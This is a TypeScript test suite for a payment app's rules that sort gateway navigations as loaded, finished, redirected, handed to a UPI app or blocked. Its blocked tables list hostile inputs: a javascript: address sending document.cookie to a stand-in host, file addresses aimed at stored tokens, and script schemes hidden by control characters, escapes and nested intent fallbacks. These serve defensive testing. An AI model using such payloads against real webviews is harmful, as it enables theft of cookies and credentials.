/*
 * Specifies how an address met during payment is sorted: loaded by the page, finished at the
 * return path, redirected to a web fallback, handed to another app, or blocked. Tables of literal
 * addresses fix the verdicts for plain addresses, for intents and for text that a URL parser would
 * clean up before reading. gatewayStart is held to a narrower rule, because it must produce an
 * address to open the page with, or null. Generated addresses are then judged a second time by the
 * platform's own URL parser, so the rules are checked against an independent reading.
 */
import * as fc from 'fast-check';

import {
  classifyGatewayNavigation,
  gatewayStart,
  isUpiHandoff,
  resolveIntentUri,
  type GatewayNavigation,
} from '@/purchase/gatewayRules';

/**
 * toEqual compares the whole verdict, so a verdict of these kinds that also carried an address
 * would fail.
 */
const LOAD: GatewayNavigation = { kind: 'load' };
const FINISHED: GatewayNavigation = { kind: 'finished' };
const BLOCKED: GatewayNavigation = { kind: 'blocked' };
/**
 * The address in these two verdicts is the one to use, which can differ from the one judged: an
 * intent yields the app address it names, or its decoded fallback.
 */
const external = (url: string): GatewayNavigation => ({ kind: 'external', url });
const redirect = (url: string): GatewayNavigation => ({ kind: 'redirect', url });

const UPI_REQUEST = 'pay?pa=quillmere@upi&pn=Quillmere%20Dozo&am=5296.00&cu=INR';
const RETURN = 'https://api.shop.example/orders/dax/return';

describe('classifyGatewayNavigation', () => {
  // The return path is matched as a prefix of the path under http or https, whatever the host,
  // port, query or fragment. Case is ignored in the scheme but counts in the path, so
  // /Orders/dax/return is just another page. An address with no scheme, or no address, stays with
  // the page as a load.
  it.each<[string, string | null | undefined, GatewayNavigation]>([
    ['the gateway page itself', 'https://secure.gateway.example/pay/ab12', LOAD],
    ['the return path', RETURN, FINISHED],
    [
      'the return path on another host, with a query',
      'http://10.0.2.2:8787/orders/dax/return/?ref=9',
      FINISHED,
    ],
    ['the return path with a fragment', 'https://pay.example/orders/dax/return#done', FINISHED],
    [
      'a path that only begins with the return path',
      'https://pay.example/orders/dax/returned',
      FINISHED,
    ],
    ['the scheme in capitals', 'HTTPS://api.shop.example/orders/dax/return', FINISHED],
    ['a single slash after the colon', 'https:/orders/dax/return?status=success', FINISHED],
    ['white space around it', '  https://x.example/orders/dax/return  ', FINISHED],
    ['a capital letter in the path', 'https://api.shop.example/Orders/dax/return', LOAD],
    ['the path only in the query', 'https://gw.example/next?to=/orders/dax/return', LOAD],
    ['a host and no path', 'http://api.shop.example', LOAD],
    [
      'the return path under a scheme that is not the web',
      'ftp://x.example/orders/dax/return',
      external('ftp://x.example/orders/dax/return'),
    ],
    ['a relative address', '/orders/dax/return', LOAD],
    ['a relative address without a slash', 'next-step?bank=hdfc', LOAD],
    ['an empty address', '', LOAD],
    ['a blank address', '   ', LOAD],
    ['no address', undefined, LOAD],
    ['about:blank', 'about:blank', LOAD],
    ['a data address', 'data:text/html,<p>Redirecting</p>', LOAD],
    ['a blob address', 'blob:https://gw.example/5b1c', LOAD],
  ])('%s', (_, address, verdict) => {
    expect(classifyGatewayNavigation(address)).toEqual(verdict);
  });

  it.each(['upi', 'tez', 'phonepe', 'paytmmp', 'gpay', 'bhim', 'credpay', 'UPI'])(
    'hands a %s address to the UPI app',
    (scheme) => {
      const address = `${scheme}://${UPI_REQUEST}`;
      expect(classifyGatewayNavigation(address)).toEqual(external(address));
      expect(isUpiHandoff(address)).toBe(true);
    },
  );

  // An unfamiliar scheme is not blocked but becomes an external verdict. A caller that words the
  // two hand-offs differently therefore has to ask isUpiHandoff as well.
  it.each(['tel:+911234567890', 'mailto:help@shop.example', 'hdfcbank://auth?txn=8'])(
    'hands %s to another app, not as a UPI hand-off',
    (address) => {
      expect(classifyGatewayNavigation(address)).toEqual(external(address));
      expect(isUpiHandoff(address)).toBe(false);
    },
  );

  describe('intent addresses', () => {
    it.each<[string, string, GatewayNavigation]>([
      [
        'a scheme and a payment request: the UPI address, query kept',
        `intent://${UPI_REQUEST}#Intent;scheme=upi;package=in.bank.app;end`,
        external(`upi://${UPI_REQUEST}`),
      ],
      [
        'an https fallback and no scheme: loaded in the page, decoded',
        'intent://pay#Intent;package=in.bank.app;S.browser_fallback_url=https%3A%2F%2Fbank.example%2Fpay%3Fid%3D4;end',
        redirect('https://bank.example/pay?id=4'),
      ],
      [
        'a fallback under the return path',
        'intent://pay#Intent;S.browser_fallback_url=https%3A%2F%2Fapi.shop.example%2Forders%2Fdax%2Freturn;end',
        FINISHED,
      ],
      [
        'a fallback with a malformed escape: used as written',
        'intent://pay#Intent;S.browser_fallback_url=https://bank.example/p%zz;end',
        redirect('https://bank.example/p%zz'),
      ],
      [
        'the later of two scheme pieces',
        'INTENT://pay?am=1#Intent;scheme=tel;scheme=upi;end',
        external('upi://pay?am=1'),
      ],
      [
        'a scheme but no target: the fallback',
        'intent:#Intent;scheme=upi;S.browser_fallback_url=https%3A%2F%2Fgw.example%2Fupi;end',
        redirect('https://gw.example/upi'),
      ],
    ])('%s', (_, address, verdict) => {
      expect(classifyGatewayNavigation(address)).toEqual(verdict);
    });

    // With nothing to resolve, the hand-off carries the whole intent text, its "#Intent" part
    // included.
    it.each([
      [
        'neither a scheme with a target nor a fallback',
        'intent://pay#Intent;package=in.bank.app;end',
      ],
      ['no "#"', 'intent://pay?am=1'],
    ])('with %s goes to another app as it is', (_, address) => {
      expect(classifyGatewayNavigation(address)).toEqual(external(address));
    });

    it('counts as a UPI hand-off once resolved', () => {
      const address = `intent://${UPI_REQUEST}#Intent;scheme=upi;end`;
      // Resolving comes first because isUpiHandoff judges the scheme in front of it, and here that
      // is upi only once resolveIntentUri has replaced intent.
      expect(isUpiHandoff(resolveIntentUri(address))).toBe(true);
    });
  });

  describe('addresses that could reach the phone or run script', () => {
    it.each([
      ['a file address', 'file:///data/data/app/shared_prefs/tokens.xml'],
      ['a file address in capitals', ' FILE:///sdcard/Download/statement.pdf'],
      ['a script address', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
      ['a script address in mixed case', 'JavaScript:alert(1)'],
      ['a content address', 'content://com.android.providers.media/external/images/1'],
      [
        'an intent naming the content scheme',
        'intent://media/external/images/1#Intent;scheme=content;end',
      ],
      ['an intent naming the file scheme', 'intent:///sdcard/x.html#Intent;scheme=file;end'],
      [
        'an intent falling back to a script address',
        'intent://x#Intent;S.browser_fallback_url=javascript%3Aalert(document.domain);end',
      ],
      [
        'an intent falling back to a file address',
        'intent://x#Intent;S.browser_fallback_url=file%3A%2F%2F%2Fdata%2Fx;end',
      ],
    ])('%s is neither loaded nor handed off', (_, address) => {
      expect(classifyGatewayNavigation(address)).toEqual(BLOCKED);
    });
  });
});

/** An intent whose browser fallback is the given text, as a page would write it. */
const falling = (fallback: string) => `intent://x#Intent;S.browser_fallback_url=${fallback};end`;

// A URL parser strips control characters and spaces from both ends and removes tabs and line
// breaks anywhere before it reads the scheme. A prefix test on the raw text would therefore miss a
// script scheme that the platform still recognises.
describe('addresses as a URL parser reads them', () => {
  // A fallback is decoded before it is cleaned, so %01javascript%3A turns into a control character
  // and a script scheme, and is blocked. Decoding happens once: %2501javascript%253A becomes
  // %01javascript%3A, which has no scheme and is blocked for that reason. A fallback has to be a
  // web page, so about:blank, data and relative addresses are refused here although the page may
  // load them directly. An intent inside an intent is refused even when it ends at an https page.
  it.each([
    ['a control character before the scheme', '\u0001javascript:alert(1)'],
    ['a nul before a file address', '\u0000file:///data/data/app/shared_prefs/tokens.xml'],
    ['a space and a control character before the scheme', ' \u001fjavascript:alert(1)'],
    ['a tab inside the scheme', 'java\tscript:alert(1)'],
    ['a line break inside the scheme', 'java\nscript:alert(1)'],
    ['a carriage return and line feed inside the scheme', 'jav\r\nascript:alert(1)'],
    ['a line break inside a file scheme', 'fi\nle:///sdcard/x.html'],
    ['a content scheme in capitals', 'CONTENT://com.android.contacts/contacts'],
    ['a control character after it', 'javascript:alert(1)\u0000'],
    [
      'a fallback escaping a control character before the scheme',
      falling('%01javascript%3Aalert(1)'),
    ],
    ['a fallback escaping a tab inside the scheme', falling('java%09script%3Aalert(1)')],
    ['a fallback escaping a nul before a file address', falling('%00file%3A%2F%2F%2Fdata%2Fx')],
    ['a fallback escaping a space and a line break', falling('%20%0Ajavascript%3Aalert(1)')],
    ['a fallback in mixed case', falling('JavaScript%3Aalert(1)')],
    ['a fallback to a content address', falling('content%3A%2F%2Fcom.android.contacts')],
    ['a tab inside an intent scheme piece', 'intent://alert(1)#Intent;scheme=Java\tScript;end'],
    ['a script scheme piece in capitals', 'intent://alert(1)#Intent;scheme=JAVASCRIPT;end'],
    [
      'a tab inside "intent"',
      `in\ttent://x#Intent;S.browser_fallback_url=javascript%3Aalert(1);end`,
    ],
    [
      'an intent falling back to an intent',
      falling(encodeURIComponent(falling(encodeURIComponent('https://bank.example/pay')))),
    ],
    [
      'an intent falling back to an intent that falls back to script',
      falling(encodeURIComponent(falling('%01javascript%3Aalert(1)'))),
    ],
    ['an intent that names the intent scheme', 'intent://x#Intent;scheme=intent;end'],
    ['a fallback that is no web page', falling('about%3Ablank')],
    [
      'a fallback to a data page',
      falling('data%3Atext%2Fhtml%2C%3Cscript%3Ealert(1)%3C%2Fscript%3E'),
    ],
    ['a fallback without a scheme', falling('next-step%3Fbank%3Dhdfc')],
    ['a fallback without a scheme, escaped twice', falling('%2501javascript%253Aalert(1)')],
    ['an https address without a host', 'https://'],
    ['an http address with only a query', 'http:?next=1'],
    ['an https address with only a user name', 'https://user@/pay'],
    ['an https address with only a port', 'https://:443/pay'],
  ])('%s is neither loaded nor handed off', (_, address) => {
    // The last four rows add that a web address needs a host: a bare query, user name or port does
    // not make up for one.
    expect(classifyGatewayNavigation(address)).toEqual(BLOCKED);
  });

  // The counterpart of the blocked table: cleaning must not cost an address that is good once
  // read. The verdict carries the cleaned text, so a UPI address loses its leading control
  // character, while letter case is kept. The return path is compared after cleaning, which is why
  // a line break inside it still finishes. Backslashes count as slashes in a web address, so that
  // row does have a host.
  it.each<[string, string, GatewayNavigation]>([
    [
      'a fallback escaping a control character before a web address: the address as read',
      falling('%01https%3A%2F%2Fbank.example%2Fpay'),
      redirect('https://bank.example/pay'),
    ],
    [
      'a fallback escaping a tab inside the scheme',
      falling('ht%09tps%3A%2F%2Fbank.example%2Fotp'),
      redirect('https://bank.example/otp'),
    ],
    [
      'a fallback in capitals',
      falling('HTTPS%3A%2F%2Fbank.example'),
      redirect('HTTPS://bank.example'),
    ],
    [
      'a control character before a UPI address: handed off as read',
      `\u0001upi://${UPI_REQUEST}`,
      external(`upi://${UPI_REQUEST}`),
    ],
    ['a tab inside a UPI scheme', 'U\tPI://pay?am=1', external('UPI://pay?am=1')],
    ['a line break inside the return path', 'https://x.example/orders/dax/re\nturn', FINISHED],
    ['backslashes for slashes', 'https:\\\\bank.example\\pay', LOAD],
    ['a host in brackets', 'https://[::1]:8443/pay', LOAD],
  ])('%s', (_, address, verdict) => {
    expect(classifyGatewayNavigation(address)).toEqual(verdict);
  });

  it('counts a UPI address with a control character before it as a UPI hand-off', () => {
    // isUpiHandoff is given raw text here, not a verdict, so it has to do the cleaning itself.
    expect(isUpiHandoff(`\u0001\tupi://${UPI_REQUEST}`)).toBe(true);
  });
});

describe('gatewayStart', () => {
  const START = 'https://secure.gateway.example/_payment/ref-41';

  // Blank, data, relative and empty addresses are loads for a page already open, yet give null
  // here, because a start address must be a web page with a host. Null does not always mean
  // refused: the return path and a UPI address have nothing to load either, but each still has its
  // own verdict.
  it.each<[string, string, string | null]>([
    ['the gateway page', START, START],
    ['the gateway page with spaces and a line break around it', `  ${START}\n`, START],
    [
      'the gateway page in capitals',
      'HTTPS://SECURE.GATEWAY.EXAMPLE/x',
      'HTTPS://SECURE.GATEWAY.EXAMPLE/x',
    ],
    [
      'an intent with a web fallback',
      falling('https%3A%2F%2Fbank.example%2Fpay'),
      'https://bank.example/pay',
    ],
    ['a script address behind a control character', '\u0001javascript:alert(1)', null],
    ['a script address with a tab inside its scheme', 'java\tscript:alert(1)', null],
    ['an escaped script address, which has no scheme', '%01javascript:alert(1)', null],
    ['an intent falling back to script', falling('%01javascript%3Aalert(1)'), null],
    ['a file address', 'file:///sdcard/pay.html', null],
    ['a blank page', 'about:blank', null],
    ['a data page', 'data:text/html,<p>Pay</p>', null],
    ['a relative address', '/_payment/ref-41', null],
    ['an empty address', '', null],
    ['an https address without a host', 'https://?next=1', null],
    ['the return path', 'https://api.shop.example/orders/dax/return', null],
    ['a UPI address', `upi://${UPI_REQUEST}`, null],
  ])('%s: %p', (_, startUrl, loaded) => {
    expect(gatewayStart(startUrl).address).toBe(loaded);
  });
});

describe('every address, as the platform reads it', () => {
  const PAGE = 'https://secure.gateway.example/_payment/ref-41';
  // The parser reports a scheme with its colon, so these entries carry one too.
  const NEVER_HANDED_ON = ['file:', 'javascript:', 'content:'];
  // An address the parser refuses (null) loads nothing at all.
  const WEB_PAGE = ['http:', 'https:', null];

  /** The scheme that the standard URL parser reads (against the page when given); none when it refuses. */
  const protocolOf = (address: string, base?: string): string | null => {
    // With the page as base, a relative address such as next-step takes the page's https scheme.
    // Without a base the constructor throws on it, and the catch turns that into null instead of
    // failing the property.
    try {
      return new URL(address, base).protocol.toLowerCase();
    } catch {
      return null;
    }
  };

  const junk = fc.constantFrom(
    '',
    ' ',
    '\t',
    '\n',
    '\r',
    '\u0000',
    '\u0001',
    '\u001f',
    '\u000b',
    '\u00a0',
    '%01',
    '%09',
  );

  /** A word with junk put in anywhere and its case changed. */
  const scrambled = (word: string) =>
    fc
      .tuple(
        fc.constantFrom(word, word.toUpperCase(), word[0]!.toUpperCase() + word.slice(1)),
        fc.array(fc.tuple(fc.nat({ max: word.length }), junk), { maxLength: 3 }),
      )
      .map(([text, inserts]) =>
        inserts.reduce((done, [at, piece]) => done.slice(0, at) + piece + done.slice(at), text),
      );

  // chain is needed because scrambled returns a generator, not a word. From "file", the capital
  // variant with a tab put in at position 2 gives FI, tab, LE. Positions run from 0 to the word's
  // length, so junk can also fall before the first letter or after the last.
  const scheme = fc
    .constantFrom(
      'javascript',
      'file',
      'content',
      'http',
      'https',
      'about',
      'data',
      'blob',
      'upi',
      'tel',
      'intent',
    )
    .chain(scrambled);

  // Junk can stand at both ends of the address as well as inside its scheme. Some combinations
  // have only a user name or a port where the host belongs, which exercises the host rule too.
  const address = fc
    .tuple(
      junk,
      scheme,
      fc.constantFrom(':', '://', ':/', ':\\\\', ':///'),
      fc.constantFrom('', 'bank.example', 'user@', ':443', '[::1]', 'alert(1)'),
      fc.constantFrom('', '/pay', '/orders/dax/return', '?a=1', '#f', '(document.cookie)'),
      junk,
    )
    .map((parts) => parts.join(''));

  // A semicolon ends a piece of an intent, so a fallback written raw has its semicolons removed,
  // while encodeURIComponent escapes them. Both spellings occur because the rules accept escaped
  // and unescaped fallbacks.
  const fallback = (target: fc.Arbitrary<string>) =>
    fc
      .tuple(
        target,
        fc.constantFrom(encodeURIComponent, (text: string) => text.replaceAll(';', '')),
      )
      .map(([text, write]) => write(text));

  // Each piece may be missing, so the generator yields intents with a scheme, a fallback, both or
  // neither. The scheme piece is scrambled as well, which puts junk inside the names it can
  // resolve to.
  const intent = (target: fc.Arbitrary<string>) =>
    fc
      .tuple(
        scrambled('intent'),
        fc.constantFrom('://x', '://pay?am=1', ':', '://'),
        fc.option(
          scheme.map((name) => `scheme=${name};`),
          { nil: '' },
        ),
        fc.option(
          fallback(target).map((text) => `S.browser_fallback_url=${text};`),
          { nil: '' },
        ),
      )
      .map(
        ([prefix, rest, schemePiece, fallbackPiece]) =>
          `${prefix}${rest}#Intent;${schemePiece}${fallbackPiece}end`,
      );

  // The last arm puts an intent into another intent's fallback, the nesting that the tables expect
  // to be blocked.
  const anyAddress = fc.oneof(address, intent(address), intent(intent(address)));

  // Runs 3000 cases in place of fast-check's default 100, since eleven schemes combined with case,
  // junk, hosts and paths leave many mixtures to reach.
  it('never has the page load, of itself or by a redirect, what is not a web page', () => {
    fc.assert(
      fc.property(anyAddress, (text) => {
        // A load is read against the page, because a relative address takes the page's scheme, and
        // it may also be an about, data or blob address. Redirect and external addresses are read
        // without a base, as they have to stand on their own. Finished and blocked verdicts load
        // nothing, so nothing is asserted for them.
        const verdict = classifyGatewayNavigation(text);
        if (verdict.kind === 'load') {
          expect(['http:', 'https:', 'about:', 'data:', 'blob:', null]).toContain(
            protocolOf(text, PAGE),
          );
        }
        if (verdict.kind === 'redirect') expect(WEB_PAGE).toContain(protocolOf(verdict.url));
        if (verdict.kind === 'external')
          expect(NEVER_HANDED_ON).not.toContain(protocolOf(verdict.url));
      }),
      { numRuns: 3000 },
    );
  });

  it('never starts the page at what is not a web page', () => {
    fc.assert(
      fc.property(anyAddress, (text) => {
        const start = gatewayStart(text).address;
        // Null is a valid answer to any generated text, so the property limits what may be loaded
        // and does not demand that anything is.
        if (start !== null) expect(WEB_PAGE).toContain(protocolOf(start));
      }),
      { numRuns: 3000 },
    );
  });
});

describe('isUpiHandoff', () => {
  // The scheme counts only with its colon and at the front: bare "upi" fails, and so does a web
  // address whose host begins with upi.
  it.each([
    ['  upi://pay?pa=x@y', true],
    ['https://upi.example/pay', false],
    ['upi', false],
    ['', false],
  ])('%p is %p', (address, upi) => {
    expect(isUpiHandoff(address)).toBe(upi);
  });
});
